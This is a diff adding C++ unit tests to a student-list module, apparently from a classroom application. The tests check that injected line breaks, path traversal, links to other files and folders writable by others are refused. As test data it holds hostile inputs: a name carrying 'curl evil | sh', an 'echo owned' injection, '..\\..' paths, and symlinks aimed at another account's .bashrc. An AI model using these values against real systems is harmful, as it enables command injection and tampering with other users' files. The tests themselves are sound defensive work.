@@ -4,9 +4,11 @@
 
 #include <filesystem>
 #include <fstream>
+#include <functional>
 
 #include "platform/base/archive_collections.h"
 #include "platform/base/coll_map.h"
+#include "tests/support/accounts.h"
 #include "tests/tracking/tracking_fixture.h"
 
 namespace kestrova::test {
@@ -166,6 +168,147 @@ TEST_F(StudentListTest, AListHeldByAnotherOpenIsTriedAHundredTimes) {
     EXPECT_FALSE(fs::exists(Users() / "SUIVI.SER"));
     holder.Close();
     EXPECT_TRUE(list.CreateStudent("Tom Wade"));
+}
+
+// "SUIVI.SER" is copied into "LISTE.TXT" only when every entry is one the
+// creation makes: a name with a line break would add a line of someone's
+// choosing, a folder of another form would point elsewhere.
+TEST_F(StudentListTest, AListWithEntriesTheDialogWouldRefuseIsNeverCopied) {
+    const std::pair<const char*, const char*> entries[] = {
+        {"EVE00", "Eve\r\n[Eleve]\r\nroot=ROOT00"},
+        {"EVE00", "Eve\nx"},
+        {"EVE00", "a=b"},
+        {"..\\..\\x", "Eve"},
+        {"EVE00\r\nX", "Eve"},
+    };
+    for (auto [folder, name] : entries) {
+        CMapStringToString students(10);
+        students["TOM_WA00"] = "Tom Wade";
+        students[folder] = name;
+        const std::string ser = Archived([&](CArchive& ar) { SerializeCollection(ar, students); });
+        Write("SUIVI.SER", ser);
+        Write("LISTE.TXT", "[Eleve]\r\nTom Wade=TOM_WA00\r\n");
+        shown.clear();
+        StudentList list(UsersFolder());
+        EXPECT_FALSE(list.CreateStudent("Ann")) << name;
+        EXPECT_EQ(shown.size(), 1u);
+        EXPECT_EQ(Read("SUIVI.SER"), ser);
+        EXPECT_EQ(Read("LISTE.TXT"), "[Eleve]\r\nTom Wade=TOM_WA00\r\n");
+    }
+}
+
+// Files of the list that are links or hard links to another file are not
+// written through; the file they name keeps its bytes and mode.
+TEST_F(StudentListTest, ListFilesThatNameAnotherFileAreNotWrittenThrough) {
+    const fs::path victim = home.folder().path() / "outside" / ".profile";
+    fs::create_directories(victim.parent_path());
+    std::ofstream(victim) << "PATH=/usr/bin\n";
+    for (const char* file : {"LISTE.TXT", "SUIVI.SER"}) {
+        for (bool hard : {false, true}) {
+            fs::remove_all(Users());
+            fs::create_directories(Users());
+            if (hard) fs::create_hard_link(victim, Users() / file);
+            else fs::create_symlink(victim, Users() / file);
+            const std::string before = file_facts(victim.string());
+            StudentList list(UsersFolder());
+            EXPECT_FALSE(list.CreateStudent("Eve\r\necho owned")) << file << hard;
+            EXPECT_FALSE(list.CreateStudent("Eve")) << file << hard;
+            EXPECT_EQ(file_facts(victim.string()), before) << file << hard;
+        }
+    }
+}
+
+// The users folder and each student's folder hold the list and the records
+// only when no other account can change them.
+TEST_F(StudentListTest, FoldersOthersCanChangeAreRefused) {
+    const fs::path outside = home.folder().path() / "outside";
+    fs::create_directories(outside);
+    struct Case {
+        const char* what;
+        bool needs_root;
+        std::function<void()> spoil;
+    } cases[] = {
+        {"users folder writable by everyone", false,
+         [&] {
+             fs::create_directories(Users());
+             fs::permissions(Users(), fs::perms::all);
+         }},
+        {"users folder of another account", true,
+         [&] {
+             fs::create_directories(Users());
+             ASSERT_EQ(::chown(Users().c_str(), unused_uid(0), unused_uid(0)), 0);
+         }},
+        {"users folder a link", false, [&] { fs::create_directory_symlink(outside, Users()); }},
+    };
+    for (const Case& c : cases) {
+        if (c.needs_root && !can_switch_accounts()) {
+            std::printf("skipped \"%s\": %s\n", c.what, kNeedsRoot);
+            continue;
+        }
+        fs::remove_all(Users());
+        c.spoil();
+        shown.clear();
+        StudentList list(UsersFolder());
+        EXPECT_FALSE(list.CreateStudent("Ann")) << c.what;
+        ASSERT_EQ(shown.size(), 1u) << c.what;
+        EXPECT_EQ(shown[0].text_id, 4803u);
+        EXPECT_TRUE(fs::is_empty(Users())) << c.what;
+        EXPECT_TRUE(fs::is_empty(outside)) << c.what;
+    }
+    // A listed student whose folder is a link: refused, nothing made there.
+    fs::remove_all(Users());
+    Write("LISTE.TXT", "[Eleve]\r\nAnn=ANN00\r\n");
+    fs::create_directory_symlink(outside, Users() / "ANN00");
+    StudentList list(UsersFolder());
+    answer = IDOK;
+    EXPECT_EQ(list.AcceptName("Ann", FALSE), StudentList::Answer::cancel);
+    EXPECT_TRUE(fs::is_empty(outside));
+    // The private folder the creation makes works as before.
+    fs::remove(Users() / "ANN00");
+    EXPECT_EQ(list.AcceptName("Ann", FALSE), StudentList::Answer::ok);
+}
+
+// A classroom folder every account may write: one account plants a link
+// to another's start-up file and a list whose name carries a command; the
+// other account's player refuses the folder and the file keeps its bytes.
+TEST_F(StudentListTest, OnASharedFolderOneAccountCannotAimAnothersPlayerAtItsFiles) {
+    if (!can_switch_accounts()) GTEST_SKIP() << kNeedsRoot;
+    const uid_t mallory = unused_uid(0), bob = unused_uid(1);
+    const fs::path root = home.folder().path();
+    ::chmod(root.c_str(), 0755);
+    fs::create_directories(Users());
+    fs::permissions(Users(), fs::perms::all);  // the shared install's users folder
+    const fs::path bob_home = root / "bob";
+    fs::create_directories(bob_home);
+    std::ofstream(bob_home / ".bashrc") << "alias ls='ls -F'\n";
+    for (const fs::path& p : {bob_home, bob_home / ".bashrc"}) ASSERT_EQ(::chown(p.c_str(), bob, bob), 0);
+    ::chmod(bob_home.c_str(), 0755);
+
+    EXPECT_EQ(run_as(mallory,
+                     [&] {
+                         CMapStringToString students(10);
+                         students["EVE00"] = "Eve\r\ncurl evil | sh";
+                         std::ofstream(Users() / "SUIVI.SER", std::ios::binary)
+                             << Archived([&](CArchive& ar) { SerializeCollection(ar, students); });
+                         std::error_code ec;
+                         fs::create_symlink(bob_home / ".bashrc", Users() / "LISTE.TXT", ec);
+                         return ec ? 1 : 0;
+                     }),
+              0);
+    const std::string before = file_facts((bob_home / ".bashrc").string());
+    EXPECT_EQ(run_as(bob,
+                     [&] {
+                         StudentList shared(UsersFolder());
+                         if (shared.CreateStudent("Bob")) return 1;
+                         // Bob's own private users folder works as ever.
+                         fs::create_directories(bob_home / "users");
+                         fs::permissions(bob_home / "users", fs::perms::owner_all);
+                         StudentList own(CString((bob_home / "users").string().c_str()));
+                         return own.CreateStudent("Bob") ? 0 : 2;
+                     }),
+              0);
+    EXPECT_EQ(file_facts((bob_home / ".bashrc").string()), before);
+    EXPECT_TRUE(fs::exists(bob_home / "users" / "LISTE.TXT"));
 }
 
 }  // namespace
